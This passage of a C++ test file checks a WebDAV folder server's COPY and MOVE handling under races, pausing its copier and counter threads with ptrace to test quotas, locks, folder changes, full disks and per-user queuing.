    for (const fs::directory_entry& task : fs::directory_iterator("/proc/" + std::to_string(pid) + "/task", error)) {
      const int thread = std::atoi(task.path().filename().c_str());
      if (ReadTestFile(TaskFile(thread, "comm")).rfind(name, 0) == 0) return thread;
    }
    return 0;
  }
  bool Seize(bool idle) {
    const int thread = Find();
    if (thread == 0 || ptrace(PTRACE_SEIZE, thread, nullptr, nullptr) != 0) return false;
    int status = 0;
    if (ptrace(PTRACE_INTERRUPT, thread, nullptr, nullptr) != 0 || waitpid(thread, &status, __WALL) != thread) {
      ptrace(PTRACE_DETACH, thread, nullptr, nullptr);
      return false;
    }
    if (idle && ReadTestFile(TaskFile(thread, "syscall")).rfind(std::to_string(SYS_futex) + " ", 0) != 0) {
      ptrace(PTRACE_DETACH, thread, nullptr, nullptr);
      return false;
    }
    tid = thread;
    return true;
  }

  const int pid;
  const std::string name;
  int tid = 0;
};

constexpr char kCopierThread[] = "Web folder copies";
constexpr char kCounterThread[] = "WebFolderUsage";

// The regular files directly in a folder (none when it is missing): in a hidden place,
// the files of copies under way.
std::vector<fs::path> FilesIn(const std::string& folder) {
  std::vector<fs::path> files;
  std::error_code error;
  for (const fs::directory_entry& entry : fs::directory_iterator(folder, error)) {
    if (entry.is_regular_file()) files.push_back(entry.path());
  }
  return files;
}

uint64_t InodeOf(const std::string& path) {
  struct stat status {};
  return ::stat(path.c_str(), &status) == 0 ? status.st_ino : 0;
}

// A request run on a thread of its own while the test goes on; Status() waits for it.
class RequestAside {
 public:
  explicit RequestAside(std::function<int()> request)
      : thread([this, request = std::move(request)] {
          status = request();
          answered = true;
        }) {}
  ~RequestAside() { Status(); }
  bool IsAnswered() const { return answered; }
  int Status() {
    if (thread.joinable()) thread.join();
    return status;
  }

 private:
  std::atomic<bool> answered{false};
  int status = 0;
  std::thread thread;
};

// A request (a COPY or MOVE) asked while the copier is held, and meanwhile() done once it
// was taken (its copy's file placed in the hidden place); its status once the copier
// went on.
int AnsweredWhileHeld(HeldThread& copier, const std::string& hidden, const std::function<int()>& request,
                      const std::function<void()>& meanwhile) {
  EXPECT_TRUE(copier.HoldIdle());
  const size_t before = FilesIn(hidden).size();
  RequestAside asked(request);
  EXPECT_TRUE(WaitFor([&] { return asked.IsAnswered() || FilesIn(hidden).size() > before; }, 60000));
  meanwhile();
  copier.Release();
  return asked.Status();
}

// A landing is judged again as a new request would be, by what the clients did while the
// copy was made (the copier held meanwhile): a COPY onto a file of its size, which adds
// nothing when asked, adds the whole file once the target was renamed away, and answers
// 507; a COPY onto a file another user locked and wrote under his lock meanwhile answers
// 423, his edit and his lock kept; and a COPY whose folder the administrator published
// from another place meanwhile answers 503 and lands nothing in either place. The same
// requests with nobody in between (the controls) answer 200, and the usage is the
// disk's. Before, the three answered 200: the quota was passed, bob's edit overwritten
// under his lock, and the copy landed in the folder no longer served.
TEST_F(WebFoldersProgramTest, ACopyLandsOnlyAsANewRequestWouldBeJudged) {
  const std::string megabyte(1024 * 1024, 'm');
  ASSERT_TRUE(WriteTestFile(stage.Join("share/big.bin"), megabyte));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/same.bin"), std::string(megabyte.size(), 's')));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/note.txt"), "alice's note"));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/doc.txt"), "bob's draft"));
  fs::create_directories(stage.Join("elsewhere"));
  Start();
  // Room for the files as they are and half of the big one more.
  const int64_t quotaKB = UsageOnDisk(stage.Join("share")) / 1024 + 512;
  const std::string definition = "Name=Share\nURI=/share\nEnable=1\nLogin=1\nQuota=" + std::to_string(quotaKB) + "\n";
  const std::string uid = AddShare("/share", "Login=1\nQuota=" + std::to_string(quotaKB) + "\n");
  ASSERT_FALSE(uid.empty());
  const std::string hidden = stage.Join("share/") + kWebFolderRemovalsName;
  const auto transfer = [&](const char* method, const std::string& from, const std::string& to) {
    return Web("alice", {"-X", method, "-H", "Destination: /share/" + to}, "/share/" + from).status;
  };
  // The copier's thread is made by the first copy.
  ASSERT_EQ(transfer("COPY", "note.txt", "first.txt"), 200);
  HeldThread copier(program.Pid(), kCopierThread);
  const auto transferWhileHeld = [&](const char* method, const std::string& from, const std::string& to,
                                     const std::function<void()>& meanwhile) {
    return AnsweredWhileHeld(copier, hidden, [&] { return transfer(method, from, to); }, meanwhile);
  };

  EXPECT_EQ(transfer("COPY", "big.bin", "same.bin"), 200);
  EXPECT_EQ(transferWhileHeld("COPY", "big.bin", "same.bin",
                              [&] { EXPECT_EQ(transfer("MOVE", "same.bin", "away.bin"), 200); }),
            507);
  EXPECT_FALSE(fs::exists(stage.Join("share/same.bin")));

  const auto bob = [&](std::vector<std::string> request, const std::string& path) { return Web("bob", request, path); };
  std::string token;
  EXPECT_EQ(transferWhileHeld("COPY", "note.txt", "doc.txt",
                              [&] {
                                const Answer locked = bob({"-X", "LOCK", "-H", "Depth: 0", "--data-binary", kExclusiveLockBody},
                                                          "/share/doc.txt");
                                EXPECT_EQ(locked.status, 200);
                                token = HeadValue(locked.head, "Lock-Token");
                                EXPECT_EQ(bob({"-X", "PUT", "-H", "If: (" + token + ")", "--data-binary", "bob's edit"},
                                              "/share/doc.txt").status / 100, 2);
                              }),
            423);
  EXPECT_EQ(ReadTestFile(stage.Join("share/doc.txt")), "bob's edit");
  const Answer listed = bob({"-X", "PROPFIND", "-H", "Depth: 0"}, "/share/doc.txt");
  EXPECT_NE(listed.body.find(token.substr(1, token.size() - 2)), std::string::npos) << listed.body;
  EXPECT_EQ(bob({"-X", "UNLOCK", "-H", "Lock-Token: " + token}, "/share/doc.txt").status, 204);
  EXPECT_EQ(transfer("COPY", "note.txt", "doc.txt"), 200);
  EXPECT_EQ(ReadTestFile(stage.Join("share/doc.txt")), "alice's note");

  ASSERT_TRUE(WriteTestFile(stage.Join("share/kept.txt"), "kept"));
  EXPECT_EQ(transferWhileHeld("COPY", "kept.txt", "copied.txt",
                              [&] {
                                EXPECT_EQ(Admin("WEBFOLDERSET&uid=" + uid, definition + "Path=" + stage.Join("elsewhere") + "\n")
                                              .status, 200);
                              }),
            503);
  EXPECT_FALSE(fs::exists(stage.Join("share/copied.txt")));
  EXPECT_FALSE(fs::exists(stage.Join("elsewhere/copied.txt")));
  EXPECT_TRUE(RemovalsEnded(stage.Join("share")));
  EXPECT_EQ(Admin("WEBFOLDERSET&uid=" + uid, definition + "Path=" + stage.Join("share") + "\n").status, 200);
  EXPECT_EQ(transfer("COPY", "kept.txt", "copied.txt"), 200);
  EXPECT_EQ(ReadTestFile(stage.Join("share/copied.txt")), "kept");
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(stage.Join("share")); }, 60000));
  EXPECT_EQ(ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/share"), UsageOnDisk(stage.Join("share")) / 1024);
  Stop();
}

// A MOVE from a disk into a tmpfs below the folder (a copy) whose source another user
// saves anew while its bytes are being copied (the copier held in the middle of them)
// answers 409: the new version stays where it was saved, and nothing of the old one
// lands; so does a MOVE whose source was deleted while the copier was held. The same
// MOVE with nobody in between (the control) moves. Before, the first MOVE answered 200,
// the new version was deleted and the target got the old bytes, and the second answered
// 403.
TEST_F(WebFoldersProgramTest, AMoveLandsOnlyTheSourceItCopied) {
  constexpr int64_t kBytes = 256LL * 1024 * 1024;
  WriteBigFile(stage.Join("share/big.bin"), kBytes);
  StartWithMounts("mkdir -p \"$0/share/mem\"\nmount -t tmpfs -o size=600m mem \"$0/share/mem\"\n");
  ASSERT_FALSE(AddShare("/share", "Login=1\nQuota=100000000\n").empty());
  const std::string share = Seen(stage.Join("share"));
  const std::string hidden = share + "/mem/" + kWebFolderRemovalsName;
  const auto move = [&](const std::string& from, const std::string& to) {
    return Web("alice", {"-X", "MOVE", "-H", "Destination: /share/" + to}, "/share/" + from).status;
  };
  EXPECT_EQ(move("big.bin", "mem/moved.bin"), 200);
  EXPECT_EQ(move("mem/moved.bin", "big.bin"), 200);
  HeldThread copier(program.Pid(), kCopierThread);
  // A round counts when the copier was held in the middle of the bytes.
  bool counted = false;
  for (int round = 0; round < 6 && !counted; ++round) {
    ASSERT_TRUE(copier.HoldIdle());
    RequestAside moved([&] { return move("big.bin", "mem/moved.bin"); });
    ASSERT_TRUE(WaitFor([&] { return !FilesIn(hidden).empty(); }, 60000));
    const auto copying = [&] {
      for (const fs::path& file : FilesIn(hidden)) {
        std::error_code error;
        const uintmax_t size = fs::file_size(file, error);
        if (!error && size > 0 && static_cast<int64_t>(size) < kBytes) return true;
      }
      return false;
    };
    copier.Release();
    // Looked at without a pause: the copy takes a fraction of a second.
    const auto end = std::chrono::steady_clock::now() + std::chrono::seconds(60);
    while (!copying() && !moved.IsAnswered() && std::chrono::steady_clock::now() < end) std::this_thread::yield();
    counted = copier.HoldAnywhere() && copying();
    if (!counted) {
      copier.Release();
      EXPECT_EQ(moved.Status(), 200);
      fs::copy_file(share + "/mem/moved.bin", share + "/big.bin");
      fs::remove(share + "/mem/moved.bin");
      continue;
    }
    EXPECT_EQ(Web("bob", {"-X", "PUT", "--data-binary", "bob's new version"}, "/share/big.bin").status, 200);
    copier.Release();
    EXPECT_EQ(moved.Status(), 409);
  }
  ASSERT_TRUE(counted);
  // Compared whole, never printed: a file left as it was holds 256 MB.
  EXPECT_TRUE(ReadTestFile(share + "/big.bin") == "bob's new version");
  EXPECT_FALSE(fs::exists(share + "/mem/moved.bin"));
  EXPECT_EQ(move("big.bin", "mem/moved.bin"), 200);
  EXPECT_TRUE(ReadTestFile(share + "/mem/moved.bin") == "bob's new version");
  ASSERT_TRUE(WriteTestFile(share + "/gone.txt", "gone"));
  EXPECT_EQ(AnsweredWhileHeld(copier, hidden, [&] { return move("gone.txt", "mem/gone.txt"); },
                              [&] { EXPECT_EQ(Web("bob", {"-X", "DELETE"}, "/share/gone.txt").status, 200); }),
            409);
  EXPECT_FALSE(fs::exists(share + "/mem/gone.txt"));
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(share); }, 120000));
  ASSERT_TRUE(WaitFor([&] { return ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/share") == UsageOnDisk(share) / 1024; }, 60000));
  Stop();
}

// A COPY asked right after WEBFOLDERADD of a folder that holds more than its quota, while
// the folder's first count is still under way (the counter held), is judged by that
// count once it is known: 507, and nothing lands; the same COPY in a folder of the same
// files with room (the control) waits for its count as well and lands. Before, the
// first COPY was judged against nothing counted and landed past the quota.
TEST_F(WebFoldersProgramTest, ACopyInAFolderNeverCountedIsJudgedByItsFirstCount) {
  for (const char* folder : {"full", "roomy"}) {
    fs::create_directories(stage.Join(folder));
    for (int n = 0; n < 4; ++n) {
      ASSERT_TRUE(WriteTestFile(stage.Join(std::string(folder) + "/f" + std::to_string(n) + ".bin"), std::string(256 * 1024, 'f')));
    }
    ASSERT_TRUE(WriteTestFile(stage.Join(std::string(folder) + "/small.bin"), std::string(64 * 1024, 's')));
  }
  Start();
  // The counter's thread is made by the first count.
  ASSERT_FALSE(AddShare("/share", "Login=1\n").empty());
  HeldThread counter(program.Pid(), kCounterThread);
  ASSERT_TRUE(counter.HoldIdle());
  for (const auto& [folder, quota] : {std::pair<std::string, int>{"full", 512}, {"roomy", 100000}}) {
    EXPECT_EQ(Admin("WEBFOLDERADD", "Name=" + folder + "\nURI=/" + folder + "\nPath=" + stage.Join(folder) +
                                        "\nEnable=1\nLogin=1\nQuota=" + std::to_string(quota) + "\n").status,
              200);
  }
  const auto copy = [&](const std::string& folder) {
    return Web("alice", {"-X", "COPY", "-H", "Destination: /" + folder + "/copy.bin"}, "/" + folder + "/small.bin", folder).status;
  };
  RequestAside full([&] { return copy("full"); });
  RequestAside roomy([&] { return copy("roomy"); });
  // Both copies made, waiting in their hidden places for the counts.
  const auto copied = [&](const std::string& folder) {
    for (const fs::path& file : FilesIn(stage.Join(folder + "/") + kWebFolderRemovalsName)) {
      std::error_code error;
      if (fs::file_size(file, error) == 64 * 1024) return true;
    }
    return false;
  };
  EXPECT_TRUE(WaitFor([&] { return full.IsAnswered() || (copied("full") && copied("roomy")); }, 60000));
  counter.Release();
  EXPECT_EQ(full.Status(), 507);
  EXPECT_EQ(roomy.Status(), 200);
  EXPECT_FALSE(fs::exists(stage.Join("full/copy.bin")));
  EXPECT_EQ(ReadTestFile(stage.Join("roomy/copy.bin")), std::string(64 * 1024, 's'));
  const std::string list = Admin("WEBFOLDERGETLIST").body;
  EXPECT_EQ(ListedSizeKB(list, "/full"), UsageOnDisk(stage.Join("full")) / 1024);
  EXPECT_EQ(ListedSizeKB(list, "/roomy"), UsageOnDisk(stage.Join("roomy")) / 1024);
  Stop();
}

// A COPY and a MOVE into a tmpfs below the folder that has no room for them answer 507,
// and the log says why; the same COPY and MOVE of a smaller file (the control) land.
// Before, both answered 403 and nothing said why.
TEST_F(WebFoldersProgramTest, ACopyThatFillsTheDiskAnswers507) {
  ASSERT_TRUE(WriteTestFile(stage.Join("share/big.bin"), std::string(700 * 1024, 'b')));
  ASSERT_TRUE(WriteTestFile(stage.Join("share/small.bin"), std::string(64 * 1024, 's')));
  StartWithMounts("mkdir -p \"$0/share/disk\"\nmount -t tmpfs -o size=1m disk \"$0/share/disk\"\n"
                  "cp \"$0/share/big.bin\" \"$0/share/disk/big.bin\"\n");
  ASSERT_FALSE(AddShare("/share", "Login=1\nQuota=100000000\n").empty());
  const std::string share = Seen(stage.Join("share"));
  const auto transfer = [&](const char* method, const std::string& from, const std::string& to) {
    return Web("alice", {"-X", method, "-H", "Destination: /share/" + to}, "/share/" + from).status;
  };
  EXPECT_EQ(transfer("COPY", "small.bin", "disk/small.bin"), 200);
  EXPECT_EQ(transfer("MOVE", "small.bin", "disk/moved.bin"), 200);
  EXPECT_EQ(transfer("COPY", "disk/big.bin", "disk/copy.bin"), 507);
  EXPECT_EQ(transfer("MOVE", "big.bin", "disk/big2.bin"), 507);
  EXPECT_TRUE(WebFoldersLogHas("Could not copy /share/disk/big.bin to /share/disk/copy.bin: the disk has no room for it"))
      << WebFoldersLog();
  EXPECT_TRUE(WebFoldersLogHas("Could not move /share/big.bin to /share/disk/big2.bin: the disk has no room for it"));
  EXPECT_EQ(TreeOf(share + "/disk"), "big.bin 716800 bytes\nmoved.bin 65536 bytes\nsmall.bin 65536 bytes\n");
  EXPECT_TRUE(fs::exists(share + "/big.bin"));
  ASSERT_TRUE(WaitFor([&] { return RemovalsEnded(share); }, 60000));
  EXPECT_EQ(ListedSizeKB(Admin("WEBFOLDERGETLIST").body, "/share"), UsageOnDisk(share) / 1024);
  Stop();
}

// Ten COPYs of 1 KB and ten PUTs of 1 KB in turn on one keep-alive connection: every COPY
// is answered on it, and the copies take about as long as the PUTs (the copier wakes the
// loop as each copy ends). Before, each COPY closed the connection and was answered
// only when the loop next woke, about a second later.
TEST_F(WebFoldersProgramTest, SmallCopiesAreAnsweredAtOnceOnOneConnection) {
  ASSERT_TRUE(WriteTestFile(stage.Join("share/one.txt"), std::string(1024, '1')));
  ASSERT_TRUE(WriteTestFile(stage.Join("upload"), std::string(1024, 'u')));
  Start();
  ASSERT_FALSE(AddShare("/share", "Login=1\n").empty());
  constexpr int kEach = 10;
  std::vector<std::string> arguments = {"curl", "-s", "-m", "60"};
  for (int n = 0; n < kEach; ++n) {
    for (const bool isCopy : {false, true}) {
      if (arguments.size() > 4) arguments.push_back("--next");
      arguments.insert(arguments.end(), {"--digest", "-u", "alice:alice-Pw1", "-o", "/dev/null", "-w",
                                         "%{http_code} %{num_connects} %{time_total}\n"});
      const std::string name = std::to_string(n) + ".txt";
      if (isCopy) {
        arguments.insert(arguments.end(), {"-X", "COPY", "-H", "Destination: /share/copy" + name, Url("/share/one.txt")});
      } else {
        arguments.insert(arguments.end(), {"-X", "PUT", "--data-binary", "@" + stage.Join("upload"), Url("/share/put" + name)});
      }
    }
  }
  std::istringstream lines(RunProgram(arguments, 300000).output);
  double putSeconds = 0;
  double copySeconds = 0;
  int connects = 0;
  int answered = 0;
  for (int code = 0, made = 0; lines >> code;) {
    double seconds = 0;
    lines >> made >> seconds;
    EXPECT_EQ(code / 100, 2) << answered;
    (answered % 2 == 0 ? putSeconds : copySeconds) += seconds;
    connects += made;
    ++answered;
  }
  EXPECT_EQ(answered, 2 * kEach);
  EXPECT_EQ(connects, 1);
  EXPECT_LT(copySeconds, 10 * putSeconds) << copySeconds << " " << putSeconds;
  for (int n = 0; n < kEach; ++n) EXPECT_EQ(ReadTestFile(stage.Join("share/copy" + std::to_string(n) + ".txt")), std::string(1024, '1'));
  Stop();
}

// alice asks for nine copies of 8 MB at once while the copier is held, then bob for one of
// 1 KB: the ninth of alice's answers 503 at once (one user's waiting copies are bounded),
// and bob's copy is made second, after alice's first (a tmpfs numbers its files in the
// order they are made, and a copy lands as the file the copier made). Before, all nine
// of alice's were taken and bob's copy waited for every one of them.
TEST_F(WebFoldersProgramTest, EachUsersCopiesWaitInTheirOwnTurn) {
  StartWithMounts("mount -t tmpfs -o size=300m share \"$0/share\"\n");
  ASSERT_FALSE(AddShare("/share", "Login=1\nQuota=100000000\n").empty());
  const std::string share = Seen(stage.Join("share"));
  const std::string hidden = share + "/" + kWebFolderRemovalsName;
  ASSERT_TRUE(WriteTestFile(share + "/a.bin", std::string(8 * 1024 * 1024, 'a')));
  ASSERT_TRUE(WriteTestFile(share + "/b.txt", std::string(1024, 'b')));
  const auto copy = [&](const std::string& user, const std::string& from, const std::string& to, const std::string& tag) {
    return Web(user, {"-X", "COPY", "-H", "Destination: /share/" + to}, "/share/" + from, tag).status;
  };
  ASSERT_EQ(copy("bob", "b.txt", "first.txt", ""), 200);
  HeldThread copier(program.Pid(), kCopierThread);
  ASSERT_TRUE(copier.HoldIdle());
  std::vector<std::unique_ptr<RequestAside>> alices;
  for (int n = 0; n < 9; ++n) {
    const std::string name = std::to_string(n);
    alices.push_back(std::make_unique<RequestAside>([&copy, name] { return copy("alice", "a.bin", "a" + name + ".bin", "a" + name); }));
  }
  const auto alicesTaken = [&] {
    int answered = 0;
    for (const auto& alice : alices) answered += alice->IsAnswered() ? 1 : 0;
    return static_cast<int>(FilesIn(hidden).size()) + answered == 9;
  };
  EXPECT_TRUE(WaitFor(alicesTaken, 60000));
  RequestAside bob([&] { return copy("bob", "b.txt", "bob.txt", "b"); });
  EXPECT_TRUE(WaitFor([&] { return bob.IsAnswered() || FilesIn(hidden).size() > 8; }, 60000));
  copier.Release();
  EXPECT_EQ(bob.Status(), 200);
  std::map<int, int> statuses;
  for (const auto& alice : alices) ++statuses[alice->Status()];
  EXPECT_EQ(statuses, (std::map<int, int>{{200, 8}, {503, 1}}));
  const uint64_t bobs = InodeOf(share + "/bob.txt");
  int madeBefore = 0;
  for (int n = 0; n < 9; ++n) {
    const uint64_t alices = InodeOf(share + "/a" + std::to_string(n) + ".bin");
    madeBefore += alices != 0 && alices < bobs ? 1 : 0;
  }
  EXPECT_EQ(madeBefore, 1);
  Stop();
}

}  // namespace
